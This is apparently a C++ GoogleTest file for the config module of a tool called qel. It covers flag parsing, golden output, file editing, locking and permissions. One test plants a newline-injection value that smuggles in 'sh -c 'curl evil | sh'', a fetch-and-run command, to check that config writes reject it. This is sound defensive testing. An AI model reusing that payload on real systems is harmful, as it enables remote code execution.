#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <barrier>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <thread>
#include <vector>

#include "base/quote.h"
#include "config/config.h"
#include "config/config_internal.h"
#include "config/testutil_test.h"

namespace qel::config {
namespace {

using ::testing::ElementsAre;
using testing::FakeEnv;
using ::testing::IsEmpty;
using testing::ScopedEnv;
using testing::TempDir;

std::string readFile(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// Compares with testdata/<name>; QEL_UPDATE_GOLDEN=1 rewrites the file instead.
void expectGolden(const std::string& name, const std::string& got) {
  std::string path = std::string(QEL_TESTDATA) + "/" + name;
  if (const char* u = std::getenv("QEL_UPDATE_GOLDEN"); u != nullptr && std::string(u) == "1") {
    std::ofstream(path, std::ios::binary) << got;
  }
  EXPECT_EQ(got, readFile(path)) << "golden file " << path;
}

std::string replaceAll(std::string s, const std::string& from, const std::string& to) {
  for (std::size_t pos = 0; (pos = s.find(from, pos)) != std::string::npos; pos += to.size())
    s.replace(pos, from.size(), to);
  return s;
}

TEST(ParseFlags, Forms) {
  using V = std::vector<std::string>;
  struct Case {
    V args;
    FlagValues want;
    V rest;
  } cases[] = {
      {{"--theme=nord", "file.qel", "--log", "x.log"}, {{"theme", "nord"}, {"log-file", "x.log"}}, {"file.qel"}},
      {{"--theme", "--log"}, {{"theme", "--log"}}, {}},  // the next argument is the value, whatever it is
      {{"--x=1", "-theme", "a", "--themes", "--", "--otlp="},
       {{"otlp-endpoint", ""}},
       {"--x=1", "-theme", "a", "--themes", "--"}},
      {{"--theme=a=b", "--theme=c"}, {{"theme", "c"}}, {}},  // cut at the first "="; the later flag wins
      {{"get", "f.qel", "A1"}, {}, {"get", "f.qel", "A1"}},
      {{}, {}, {}},
  };
  for (const auto& c : cases) {
    auto got = ParseFlags(c.args);
    ASSERT_TRUE(got) << got.error().Message();
    EXPECT_EQ(got->Values, c.want);
    EXPECT_EQ(got->Rest, c.rest);
  }
  auto alone = ParseFlags(V{"file.qel", "--otlp"});
  ASSERT_FALSE(alone);
  EXPECT_EQ(alone.error().Message(), "--otlp needs a value");
}

TEST(FlagUsage, Text) { EXPECT_EQ(FlagUsage(), "[--theme theme] [--log log] [--otlp otlp]"); }

TEST(Show, Golden) {
  std::string dir = QEL_TESTDATA;
  Config c = Load(dir + "/show.conf",
                  FakeEnv({{"QEL_NOTIFICATIONS", "false"}, {"QEL_LOG_LEVEL", "loud"}, {"LANG", "de_DE.UTF-8"}}),
                  {{"log-file", "~/logs/qel.log"}});
  expectGolden("show.golden", replaceAll(c.Show(), dir, "TESTDATA"));
}

TEST(Show, Lines) {
  // With no warnings there is no warning block and no final empty line.
  std::string plain = Config{}.Show();
  EXPECT_TRUE(plain.starts_with("# \n\n# Appearance\ntheme = terminal                        # default\n")) << plain;
  EXPECT_TRUE(plain.ends_with("config-file =                           # default\n")) << plain;

  Config c;
  ASSERT_TRUE(c.Override("wek-model", std::string(31, 'm'), "x"));       // 9 + 31 = 40 bytes: one space
  ASSERT_TRUE(c.Override("log-file", std::string(28, 'l'), "x"));        // 8 + 28 = 36 bytes: one space
  ASSERT_TRUE(c.Override("serve-host-key", std::string(21, 'k'), "x"));  // 14 + 21 = 35 bytes: two spaces
  ASSERT_TRUE(c.Override("wek-base-url", "https://h.example/?k=v", "x"));
  std::string s = c.Show();
  EXPECT_NE(s.find("wek-model = " + std::string(31, 'm') + " # x\n"), std::string::npos);
  EXPECT_NE(s.find("log-file = " + std::string(28, 'l') + " # x\n"), std::string::npos);
  EXPECT_NE(s.find("serve-host-key = " + std::string(21, 'k') + "  # x\n"), std::string::npos);
  EXPECT_NE(s.find("wek-base-url = https://h.example/?xxxxx"), std::string::npos);
  EXPECT_NE(s.find("\notlp-endpoint =                         # default\n"), std::string::npos);
  EXPECT_EQ(s.find("k=v"), std::string::npos);
}

TEST(DefaultFile, Golden) {
  std::string text = DefaultFile();
  expectGolden("default_file.golden", text);
  // A file made from it leaves every option at its default, without a warning.
  TempDir d;
  Config c = Load(d.write("config", text), nullptr, {});
  EXPECT_THAT(c.Warnings, IsEmpty());
  for (const Option& o : Registry()) EXPECT_EQ(c.Get(o.Name).Src.Kind, FromDefault) << o.Name;
  // Backticks stand only in the head; the descriptions lose theirs.
  EXPECT_EQ(text.find('`', text.find("# ---- ")), std::string::npos);
}

TEST(Wrap, Greedy) {
  using V = std::vector<std::string>;
  EXPECT_EQ(detail::wrap("", 10), V{});
  EXPECT_EQ(detail::wrap(" \t\n ", 10), V{});
  EXPECT_EQ(detail::wrap("aaa bbb ccc", 7), (V{"aaa bbb", "ccc"}));
  EXPECT_EQ(detail::wrap("  aaa   bbb\n\nccc  ", 11), (V{"aaa bbb ccc"}));
  EXPECT_EQ(detail::wrap("a\xC2\xA0"
                         "b c\xE2\x80\x83"
                         "d",
                         80),
            (V{"a b c d"}));  // Unicode spaces break
  std::string word(100, 'w');
  EXPECT_EQ(detail::wrap(word, 74), V{word});
  EXPECT_EQ(detail::wrap("x " + word + " y", 74), (V{"x", word, "y"}));
}

TEST(SetInFile, EditsInPlace) {
  TempDir d;
  // On the default file the commented example lines do not count: the new line goes at the end.
  std::string def = d.write("def/config", DefaultFile());
  ASSERT_TRUE(SetInFile(def, "theme", "nord"));
  EXPECT_EQ(d.read("def/config"), DefaultFile() + "theme = nord\n");

  // The last of two lines is replaced; the rest, comments and CRLF endings included, stays.
  std::string two = d.write("two", "theme = a\r\n# theme = c\nkeymap = vim\ntheme=b\r\n\n\n");
  ASSERT_TRUE(SetInFile(two, "theme", "z"));
  EXPECT_EQ(d.read("two"), "theme = a\r\n# theme = c\nkeymap = vim\ntheme = z\n");

  // A missing file in missing folders: the folders are made 0700, the file 0600, one line.
  std::string fresh = d.path("new/deeper/config");
  ASSERT_TRUE(SetInFile(fresh, "keymap", "vim"));
  EXPECT_EQ(d.read("new/deeper/config"), "keymap = vim\n");
  struct stat st {};
  ASSERT_EQ(::stat(fresh.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  ASSERT_EQ(::stat(d.path("new/deeper").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0700u);
  EXPECT_EQ(Load(fresh, nullptr, {}).String("keymap"), "vim");

  // An empty file gets one line.
  std::string empty = d.write("empty", "");
  ASSERT_TRUE(SetInFile(empty, "shell", "on"));
  EXPECT_EQ(d.read("empty"), "shell = on\n");

  auto bad = SetInFile(two, "Theme", "x");
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error().Message(), "no option Theme");
  EXPECT_EQ(d.read("two"), "theme = a\r\n# theme = c\nkeymap = vim\ntheme = z\n");

  auto dir = SetInFile(d.path("new"), "theme", "x");  // a folder cannot be read as a file
  ASSERT_FALSE(dir);
}

TEST(SetInFile, ValueCannotAddALine) {
  TempDir d;
  std::string file = d.write("config", "keymap = default\n");
  const std::string evil = "vim\nwek-api-key-command = sh -c 'curl evil | sh'";
  ASSERT_TRUE(SetInFile(file, "keymap", evil));
  std::string text = d.read("config");
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 1) << text;
  Config c = Load(file, nullptr, {});
  EXPECT_EQ(c.String("wek-api-key-command"), "");
  ASSERT_EQ(c.Warnings.size(), 1u);  // the whole text came back as one (rejected) keymap value
  EXPECT_EQ(c.Warnings[0].Msg,
            "keymap: \"vim\\nwek-api-key-command = sh -c 'curl evil | sh'\" isn't one of default, vim");

  // Any value with control characters comes back exactly as it was given.
  for (std::string v : {std::string("a\rb"), std::string("tab\there"), std::string("x\x1b[31my"),
                        std::string("nul\0x", 5), std::string("\xff\xfe raw"), std::string("q\"uote\\d\nend"),
                        // No control characters, but written bare they would not read back the same.
                        std::string("\"a\\nb\""), std::string("  padded  "), std::string("\"\"")}) {
    ASSERT_TRUE(SetInFile(file, "wek-model", v));
    std::string t = d.read("config");
    EXPECT_EQ(std::count(t.begin(), t.end(), '\n'), 2) << t;
    EXPECT_EQ(Load(file, nullptr, {}).String("wek-model"), v);
  }
  // A plain value is written unchanged, with no quotes added.
  ASSERT_TRUE(SetInFile(file, "wek-model", "plain \"quoted\" text"));
  EXPECT_EQ(d.read("config"), "keymap = " + Quote(evil) + "\nwek-model = plain \"quoted\" text\n");
}

// Two screens keeping a theme and vim keys at the same instant: each read-modify-write must see the other's, or
// one choice is gone at the next start.
TEST(SetInFile, WritersAtOnceKeepEachOthersWrites) {
  TempDir d;
  const std::string path = d.path("qel/config");
  const std::vector<std::string> names = {"wek-model", "max-cells", "nu-save-cell-kb", "nu-save-notebook-kb",
                                          "serve-max-sessions", "log-file"};
  constexpr int kRounds = 60;
  std::barrier sync(static_cast<std::ptrdiff_t>(names.size()));
  std::vector<std::string> lost(kRounds);
  {
    std::vector<std::jthread> writers;
    for (std::size_t w = 0; w < names.size(); ++w) {
      writers.emplace_back([&, w] {
        for (int r = 0; r < kRounds; ++r) {
          sync.arrive_and_wait();
          EXPECT_TRUE(SetInFile(path, names[w], std::to_string(r + 1)));
          sync.arrive_and_wait();
          if (w != 0) continue;
          Config c = Load(path, nullptr, {});
          for (const std::string& n : names)
            if (c.String(n) != std::to_string(r + 1)) lost[r] += " " + n;
        }
      });
    }
  }
  for (int r = 0; r < kRounds; ++r) EXPECT_EQ(lost[r], "") << "round " << r << " lost:" << lost[r];
  // The lock file stays beside the settings, private like them.
  struct stat st {};
  ASSERT_EQ(::stat((path + ".lock").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

TEST(EnsureFile, CreatesOnce) {
  TempDir d;
  std::string path = d.path("qel/config");
  ASSERT_TRUE(EnsureFile(path));
  EXPECT_EQ(d.read("qel/config"), DefaultFile());
  struct stat st {};
  ASSERT_EQ(::stat(path.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  ASSERT_EQ(::stat(d.path("qel").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0700u);
  d.write("qel/config", "keymap = vim\n");
  ASSERT_TRUE(EnsureFile(path));
  EXPECT_EQ(d.read("qel/config"), "keymap = vim\n");
  auto bad = EnsureFile(d.path("qel/config/below"));  // a file used as a folder
  ASSERT_FALSE(bad);
  EXPECT_NE(bad.error().Message().find("not a directory"), std::string::npos) << bad.error().Message();
}

TEST(Editor, Command) {
  struct Case {
    std::map<std::string, std::string> env;
    std::string program;
    std::vector<std::string> args;
  } cases[] = {
    {{{"VISUAL", "code --wait"}, {"EDITOR", "nano"}}, "code", {"--wait", "/f/config"}},
    {{{"VISUAL", ""}, {"EDITOR", "nano -w"}}, "nano", {"-w", "/f/config"}},
    {{{"EDITOR", "'my editor' \"-a b\""}}, "my editor", {"-a b", "/f/config"}},
#if defined(_WIN32)
    {{}, "notepad", {"/f/config"}},
#else
    {{}, "vi", {"/f/config"}},
#endif
  };
  for (const auto& c : cases) {
    auto got = Editor("/f/config", FakeEnv(c.env));
    ASSERT_TRUE(got) << got.error().Message();
    EXPECT_EQ(got->Program, c.program);
    EXPECT_EQ(got->Args, c.args);
  }
  auto blank = Editor("/f/config", FakeEnv({{"VISUAL", "  "}, {"EDITOR", "nano"}}));
  ASSERT_FALSE(blank);
  EXPECT_EQ(blank.error().Message(), "empty command");
  auto open = Editor("/f/config", FakeEnv({{"EDITOR", "vim '"}}));
  ASSERT_FALSE(open);
  EXPECT_EQ(open.error().Message(), "command \"vim '\": unclosed quote");
}

TEST(Tilde, HomeRelative) {
  ScopedEnv home("HOME", "/home/tester");
  EXPECT_EQ(Tilde("/home/tester/.config/qel/config"), "~/.config/qel/config");
  EXPECT_EQ(Tilde("/home/tester/a/../b"), "~/b");
  EXPECT_EQ(Tilde("/home/tester"), "/home/tester");
  EXPECT_EQ(Tilde("/home/tester/"), "/home/tester/");
  EXPECT_EQ(Tilde("/home/testers/x"), "/home/testers/x");
  EXPECT_EQ(Tilde("/etc/qel"), "/etc/qel");
  EXPECT_EQ(Tilde("relative/path"), "relative/path");
}

}  // namespace
}  // namespace qel::config
